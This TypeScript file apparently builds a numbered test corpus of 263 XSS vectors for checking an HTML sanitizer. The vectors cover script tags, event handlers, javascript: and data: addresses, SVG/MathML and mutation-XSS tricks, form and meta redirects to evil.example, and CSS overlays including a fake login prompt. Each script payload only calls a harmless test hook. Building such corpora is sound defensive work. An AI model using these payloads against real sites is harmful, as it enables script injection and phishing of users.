// Hostile markup: each vector calls `top.__xss(id)` if it ever runs, or tries to draw outside its box.

export type VectorKind =
  | "script"
  | "event handler"
  | "script address"
  | "svg and mathml"
  | "srcdoc"
  | "base and meta"
  | "form"
  | "mutation"
  | "positioning";

/**
 * One corpus entry is plain data. Building it only joins strings, so nothing is parsed or run
 * until a caller puts `markup` into a document.
 */
export interface XssVector {
  /**
   * Dense and counted from 1: the entry with id n sits at index n - 1. Where the markup makes a
   * call, the same number is its argument, so a recorded call leads straight back to its entry.
   */
  readonly id: number;
  readonly kind: VectorKind;
  readonly markup: string;
}

/**
 * Receives the call to place in the markup, such as `top.__xss(17)`, and the bare id. The lists
 * below declare the call alone, or no parameter where the markup makes no call, since TypeScript
 * accepts functions with fewer parameters.
 */
type Template = (run: string, id: number) => string;

/**
 * `btoa` throws on characters above U+00FF, so whatever is wrapped here must stay within Latin-1;
 * the calls are plain ASCII.
 */
const base64 = (text: string) => btoa(text);

/**
 * Spellings of a script element that differ in case, attributes, line breaks, a slash in the tag,
 * stray quotes before it, and split or nested tags. `encodeURIComponent` leaves `top.__xss(5)`
 * unchanged, because it does not escape letters, digits, dots, underscores or parentheses; it
 * starts to matter if the call's text changes.
 */
const scripts: Template[] = [
  (p) => `<script>${p}</script>`,
  (p) => `<SCRIPT>${p}</SCRIPT>`,
  (p) => `<script type="module">${p}</script>`,
  (p) => `<script defer>${p}</script>`,
  (p) => `<script src="data:text/javascript,${encodeURIComponent(p)}"></script>`,
  (p) => `<script async src="data:,${encodeURIComponent(p)}"></script>`,
  (p) => `<scr<script>ipt>${p}</scr</script>ipt>`,
  (p) => `"><script>${p}</script>`,
  (p) => `'><script>${p}</script><'`,
  (p) => `<script/x>${p}</script>`,
  (p) => `<script\n>${p}</script\n>`,
  (p) => `<noscript><script>${p}</script></noscript>`,
  (p) => `<template><script>${p}</script></template><div>t</div>`,
  (p) => `<script>/*</script><script>*/${p}</script>`,
  (p) => `<img src=x><script>${p}</script>`,
  (p) => `<div><script>${p}</script></div>`,
];

/**
 * Pairs an element with an event it can fire, such as a failed load, autofocus or a started
 * animation. The entry written with character references spells out the call itself, so it can't
 * reuse `p` whole and picks the id out of it: `top.__xss(21)` gives `21`.
 */
const handlerElements: Template[] = [
  (p) => `<img src="x" onerror="${p}">`,
  (p) => `<img src=x onerror=${p}>`,
  (p) => `<img/src="x"/onerror="${p}">`,
  (p) => `<img src="x" OnErRoR="${p}">`,
  (p) => `<img src="x" onerror="&#116;&#111;&#112;.__xss(${p.match(/\d+/)?.[0]})">`,
  (p) => `<img src="x" onerror="eval(atob('${base64(p)}'))">`,
  (p) => `<image src="x" onerror="${p}">`,
  (p) => `<svg onload="${p}"></svg>`,
  (p) => `<svg><g onload="${p}"></g></svg>`,
  (p) => `<body onload="${p}">`,
  (p) => `<details open ontoggle="${p}"><summary>s</summary></details>`,
  (p) => `<video src="x" onerror="${p}"></video>`,
  (p) => `<audio src="x" onerror="${p}"></audio>`,
  (p) => `<video><source src="x" onerror="${p}"></video>`,
  (p) => `<iframe onload="${p}"></iframe>`,
  (p) => `<input autofocus onfocus="${p}">`,
  (p) => `<select autofocus onfocus="${p}"></select>`,
  (p) => `<textarea autofocus onfocus="${p}"></textarea>`,
  (p) => `<div tabindex="0" autofocus onfocus="${p}">f</div>`,
  (p) => `<marquee onstart="${p}">m</marquee>`,
  (p) => `<object data="x" onerror="${p}"></object>`,
  (p) => `<link rel="stylesheet" href="x" onerror="${p}">`,
  (p) => `<style onload="${p}"></style>`,
  (p) => `<frameset onload="${p}"></frameset>`,
  (p) => `<body onpageshow="${p}">`,
  (p) => `<a onclick="${p}">a</a>`,
  (p) => `<a href="#" onclick="${p}">a</a>`,
  (p) => `<b onmouseover="${p}">b</b>`,
  (p) => `<span onpointerover="${p}">s</span>`,
  (p) => `<div contenteditable onbeforeinput="${p}">e</div>`,
  (p) => `<img src="x:x" onerror="javascript:${p}">`,
  (p) => `<div style="animation:x 1s" onanimationstart="${p}">a</div>`,
];

/**
 * Only the attribute name varies here; `xssCorpus` puts each one on the same focusable, scrollable
 * `div`, so a name added here should be an event such an element can receive.
 */
const handlerNames = [
  "onclick",
  "ondblclick",
  "onauxclick",
  "oncontextmenu",
  "onmouseover",
  "onmouseenter",
  "onmousedown",
  "onpointerdown",
  "onpointerenter",
  "onfocus",
  "onfocusin",
  "onkeydown",
  "oninput",
  "onwheel",
  "onscroll",
  "oncopy",
  "ontransitionend",
  "onanimationend",
];

/**
 * Ways to write a script address that survive parsing: the HTML parser decodes character
 * references, and the URL parser drops leading spaces and control characters and removes tabs. In
 * the `//%0a` form the slashes open a script comment and the decoded line break ends it, so the
 * call after it still runs. An address must hold no double quote, since `addressElements` puts it
 * between double quotes.
 */
const addresses: Array<(p: string) => string> = [
  (p) => `javascript:${p}`,
  (p) => `JaVaScRiPt:${p}`,
  (p) => ` javascript:${p}`,
  (p) => `java\tscript:${p}`,
  (p) => `java&#x09;script:${p}`,
  (p) => `&#106;avascript:${p}`,
  (p) => `javascript&colon;${p}`,
  (p) => `\u0001javascript:${p}`,
  (p) => `javascript://%0a${encodeURIComponent(p)}`,
  (p) => `data:text/html,<script>${p}</script>`,
  (p) => `data:text/html;base64,${base64(`<script>${p}</script>`)}`,
  (p) => `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${p}'/>`,
  () => "vbscript:msgbox(1)",
];

/**
 * Each place that takes an address is crossed with every entry of `addresses`, so one line added
 * here adds 13 vectors, and one added there adds 8.
 */
const addressElements: Array<(address: string) => string> = [
  (a) => `<a href="${a}">l</a>`,
  (a) => `<map name="m"><area shape="rect" coords="0,0,50,50" href="${a}"></map><img usemap="#m" src="x">`,
  (a) => `<iframe src="${a}"></iframe>`,
  (a) => `<embed src="${a}">`,
  (a) => `<object data="${a}"></object>`,
  (a) => `<svg><a xlink:href="${a}"><text y="20">l</text></a></svg>`,
  (a) => `<math href="${a}"><mi>l</mi></math>`,
  (a) => `<a href="${a}" target="_blank">l</a>`,
];

/**
 * SVG and MathML follow other parsing rules than HTML. Inside `foreignObject`, `desc`, `title` and
 * `mtext` the parser returns to HTML, so an `img` there is a real HTML image with a working
 * `onerror`. The `animate` and `set` entries name the attribute to change as data, so a check of
 * the target's own attributes finds nothing at parse time.
 */
const svgMath: Template[] = [
  (p) => `<svg><script>${p}</script></svg>`,
  (p) => `<svg><script href="data:,${encodeURIComponent(p)}"/></svg>`,
  (p) => `<svg><script xlink:href="data:,${encodeURIComponent(p)}"></script></svg>`,
  (p) => `<svg><foreignObject><img src="x" onerror="${p}"></foreignObject></svg>`,
  (p) =>
    `<svg><use href="data:image/svg+xml,<svg id='u' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${p}'/></svg>#u"/></svg>`,
  (p) => `<svg><animate attributeName="href" values="javascript:${p}"/><a><text y="20">l</text></a></svg>`,
  (p) => `<svg><set attributeName="onmouseover" to="${p}"/></svg>`,
  (p) => `<svg><animate onbegin="${p}" attributeName="x" dur="1s"/></svg>`,
  (p) => `<svg><set onbegin="${p}" attributeName="x" to="1"/></svg>`,
  (p) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${p}</handler></svg>`,
  (p) => `<svg><style><img src="x" onerror="${p}"></style></svg>`,
  (p) => `<svg><desc><img src="x" onerror="${p}"></desc></svg>`,
  (p) => `<svg><title><img src="x" onerror="${p}"></title></svg>`,
  (p) => `<math><maction actiontype="statusline" xlink:href="javascript:${p}">l</maction></math>`,
  (p) => `<math><mtext><img src="x" onerror="${p}"></mtext></math>`,
  (p) => `<math><annotation-xml encoding="text/html"><img src="x" onerror="${p}"></annotation-xml></math>`,
  (p) => `<math><mi xlink:href="javascript:${p}">l</mi></math>`,
];

/**
 * Here the markup is a document nested in an attribute, so it is parsed twice: `&lt;img` is only
 * text in the outer attribute value, but becomes a tag when the frame parses that value as its own
 * document.
 */
const srcdocs: Template[] = [
  (p) => `<iframe srcdoc="<script>${p}</script>"></iframe>`,
  (p) => `<iframe srcdoc="&lt;img src=x onerror=${p}&gt;"></iframe>`,
  (p) => `<iframe srcdoc="<svg onload=${p}>"></iframe>`,
  (p) => `<frame src="javascript:${p}">`,
  (p) => `<iframe src="data:text/html,<script>${p}</script>"></iframe>`,
  (p) => `<object type="text/html" data="data:text/html,<script>${p}</script>"></object>`,
];

/**
 * These act on the whole document rather than on their own box: `base` changes how relative
 * addresses elsewhere resolve, and a `refresh` of 0 seconds navigates at once. The entries without
 * a parameter make no call, so a silent `__xss` says nothing about them.
 */
const baseMeta: Template[] = [
  (p) => `<base href="javascript:${p}//"><a href="/x">l</a>`,
  () => `<base href="https://evil.example/"><a href="x">l</a><img src="x">`,
  () => `<base target="_top"><a href="https://evil.example/">l</a>`,
  (p) => `<meta http-equiv="refresh" content="0;url=javascript:${p}">`,
  (p) => `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${p}</script>">`,
  () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  () => `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  (p) => `<link rel="import" href="data:text/html,<script>${p}</script>">`,
];

/**
 * A submit can take its address from the form's `action` or from a button's `formaction`, which
 * overrides it. The `f1` entry ties a button to a form it is not nested in, so looking at a
 * button's ancestors is not enough to find its form.
 */
const forms: Template[] = [
  (p) => `<form action="javascript:${p}"><input type="submit" value="s"></form>`,
  (p) => `<form><button formaction="javascript:${p}">b</button></form>`,
  (p) => `<form id="f1" action="javascript:${p}"></form><button form="f1">b</button>`,
  (p) => `<form><input type="image" src="x" formaction="javascript:${p}"></form>`,
  (p) => `<isindex action="javascript:${p}" type="image">`,
  () => `<form action="https://evil.example/" method="post"><input name="id" value="x"><button>b</button></form>`,
  (p) => `<button onclick="${p}">b</button>`,
  (p) => `<form onsubmit="${p}"><button>b</button></form>`,
];

/**
 * Markup whose tree depends on how, or how often, it is parsed. In the first entry, a parser with
 * scripting off reads the image as part of the `title` value; with scripting on, `noscript` holds
 * raw text, its end tag inside that value closes it, and the image becomes an element. Sanitized
 * output that is serialized and parsed again can change in the same way.
 */
const mutations: Template[] = [
  (p) => `<noscript><p title="</noscript><img src=x onerror=${p}>"></noscript>`,
  (p) => `<svg></p><style><a id="</style><img src=1 onerror=${p}>">`,
  (p) =>
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${p}&gt;">`,
  (p) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${p}>`,
  (p) => `<svg><p><style><img src=x onerror=${p}></style></p></svg>`,
  (p) => `<math><mi><table><mi><style><img src=x onerror=${p}></style></mi></table></mi></math>`,
  (p) => `<title><img src=x onerror=${p}></title>`,
  (p) => `<xmp><img src=x onerror=${p}></xmp>`,
  (p) => `<noembed><img src=x onerror=${p}></noembed>`,
  (p) => `<iframe><img src=x onerror=${p}></iframe>`,
  (p) => `<a title="&lt;img src=x onerror=${p}&gt;">l</a>`,
  (p) => `<template><img src=x onerror=${p}></template>`,
  (p) => `<select><template><img src=x onerror=${p}></template></select>`,
  (p) => `<table><tr><td><svg><p><img src=x onerror=${p}></p></svg></td></tr></table>`,
  (p) => `<!--><img src=x onerror=${p}>-->`,
  (p) => `<![CDATA[><img src=x onerror=${p}>]]>`,
  (p) => `<svg><![CDATA[</svg><img src=x onerror=${p}>]]></svg>`,
  (p) =>
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${p}>"></style></h1>`,
  (p) => `<textarea></textarea><img src=x onerror=${p}>`,
  (p) => `<style></style><img src=x onerror=${p}>`,
  (p) => `<div id="d"><img src=x onerror=${p}></div>`.replace("<img", "<img/"),
  (p) => `<a id="x" name="x"></a><img name="getElementById" src=x onerror=${p}>`,
];

/** Markup that tries to cover the app from inside its box: no script, only layout. */
const positioning: string[] = [
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sessione scaduta. <a href="https://example.invalid/login">Accedi di nuovo</a></div>',
  '<div style="position:fixed;top:0;left:0;right:0;height:80px;background:#f00;z-index:99999">h</div>',
  '<div style="position:fixed;bottom:0;left:0;right:0;height:80px;background:#f00;z-index:99999">t</div>',
  '<div style="position:absolute;top:-2000px;left:-2000px;width:6000px;height:6000px;background:#f00">a</div>',
  '<div style="position:sticky;top:0;height:4000px;background:#f00">s</div>',
  '<div style="transform:translate(-500px,-500px) scale(20);background:#f00">t</div>',
  '<div style="margin-top:-3000px;height:6000px;background:#f00">m</div>',
  '<div style="margin-left:-100vw;width:300vw;height:100vh;background:#f00">m</div>',
  '<div style="width:10000px;height:10000px;background:#f00">w</div>',
  '<img style="position:fixed;top:0;left:0;width:100vw;height:100vh" src="data:image/gif;base64,R0lGODlhAQABAIAAAP8AAP///yH5BAAAAAAALAAAAAABAAEAAAICRAEAOw==">',
  '<div style="position:fixed !important;inset:0 !important;background:#f00 !important">i</div>',
  '<div style="all:unset;position:fixed;inset:0;background:#f00">u</div>',
  '<div style="position&#58;fixed;inset:0;background:#f00">e</div>',
  '<div style="p\\osition:fixed;inset:0;background:#f00">c</div>',
  '<div style="--p:fixed;position:var(--p);inset:0;background:#f00">v</div>',
  '<div style="contain:none;isolation:auto;position:fixed;inset:0;background:#f00">n</div>',
  '<div style="outline:2000px solid #f00">o</div>',
  '<div style="box-shadow:0 0 0 2000px #f00">b</div>',
  '<div style="text-shadow:0 -400px 0 #f00;font-size:200px">T</div>',
  '<div style="float:left;margin:-500px 0 0 -500px;width:2000px;height:2000px;background:#f00">f</div>',
  '<svg style="position:fixed;inset:0" width="10000" height="10000"><rect width="10000" height="10000" fill="#f00"/></svg>',
  '<svg width="2000" height="2000" style="margin:-800px"><rect width="2000" height="2000" fill="#f00"/></svg>',
  '<table style="position:fixed;inset:0;background:#f00"><tr><td>t</td></tr></table>',
  '<dialog open style="position:fixed;inset:0;background:#f00">d</dialog>',
  '<div popover="manual" style="background:#f00">p</div>',
  '<div class="ui-load-mask" style="background:#f00">l</div><div class="ui-overlay-layer">o</div>',
  '<div style="position:fixed;inset:0;background:url(data:image/gif;base64,R0lGODlhAQABAIAAAP8AAP///yH5BAAAAAAALAAAAAABAAEAAAICRAEAOw==)">u</div>',
  '<div style="zoom:40;background:#f00">z</div>',
  '<div style="width:100vw;height:100vh;position:relative;left:-50vw;top:-50vh;background:#f00">r</div>',
  '<div style="clip-path:none;mask:none;position:fixed;top:0;height:100vh;width:100vw;background:#f00">k</div>',
  '<h1 style="color:#f00;margin:-5000px">x</h1>',
  '<p style="background-color:#f00;margin-top:-200px;padding:400px">y</p>',
];

/** The corpus: every vector once, numbered from 1. */
export function xssCorpus(): XssVector[] {
  // Built afresh on each call, so a caller may change its array without affecting others; the
  // numbering stays the same because the lists are constant.
  const vectors: XssVector[] = [];
  const add = (kind: VectorKind, make: (run: string, id: number) => string) => {
    // Must be read before the push: with 16 entries stored, the next id is 17.
    const id = vectors.length + 1;
    // The call goes through `top` so that a same-origin nested document, such as a `srcdoc` frame,
    // reaches the hook on the outermost window. Its text must stay free of spaces, quotes and `>`,
    // because many templates put it in an unquoted attribute.
    vectors.push({ id, kind, markup: make(`top.__xss(${id})`, id) });
  };
  // The order of these loops fixes the ids: scripts take 1 to 16 and the handler elements 17 to
  // 48. A template added to an early list shifts the number of every later vector.
  for (const t of scripts) add("script", t);
  for (const t of handlerElements) add("event handler", t);
  for (const name of handlerNames) {
    // `tabindex` lets the element take focus, and three lines in a box 20px high give it something
    // to scroll, so focus, key and scroll handlers have a way to fire.
    add(
      "event handler",
      (p) => `<div tabindex="0" ${name}="${p}" style="overflow:scroll;height:20px">x<br>y<br>z</div>`,
    );
  }
  for (const address of addresses) {
    // The address is built inside the callback because the call holds the id, which `add` only
    // then hands over. 13 addresses times 8 elements give 104 vectors, ids 67 to 170.
    for (const element of addressElements) add("script address", (p) => element(address(p)));
  }
  for (const t of svgMath) add("svg and mathml", t);
  for (const t of srcdocs) add("srcdoc", t);
  for (const t of baseMeta) add("base and meta", t);
  for (const t of forms) add("form", t);
  for (const t of mutations) add("mutation", t);
  // These strings make no call, so they need a check of what is drawn, not of what runs. They come
  // last, as ids 232 to 263.
  for (const markup of positioning) add("positioning", () => markup);
  return vectors;
}
